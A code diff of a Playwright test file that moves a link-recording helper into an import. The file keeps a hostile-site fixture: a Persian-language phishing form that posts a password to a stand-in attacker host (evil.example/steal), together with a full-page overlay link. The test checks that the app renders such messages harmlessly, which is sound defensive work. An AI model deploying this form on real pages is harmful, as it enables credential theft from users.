@@ -1,4 +1,5 @@
 import type { Page } from '@playwright/test';
+import { recordLaunches } from './app_session';
 import { expect, test } from './fixtures';
 
 // Replies of a hostile site: HTML that draws forms, style sheets and overlays
@@ -13,19 +14,6 @@ const PHISHING_MESSAGE =
   '<form action="https://evil.example/steal" method="post">' +
   '<input name="pwd" type="password" placeholder="رمز عبور"><button>ورود دوباره</button></form>' +
   '<a href="https://shop.example/lost-password/" target="_top" style="position:fixed;inset:0;z-index:99999">بازیابی رمز</a>';
-
-/** Links the launcher opens are recorded instead of opening a tab. */
-async function recordLaunches(page: Page) {
-  await page.addInitScript(() => {
-    const opened: string[] = [];
-    (window as unknown as { __opened: string[] }).__opened = opened;
-    window.open = (link?: string | URL) => {
-      opened.push(String(link));
-      return null;
-    };
-  });
-  return () => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);
-}
 
 /** What the page may draw of a phishing message: no field, no button, no blur, no cover. */
 async function expectHarmless(page: Page, message: ReturnType<Page['locator']>) {
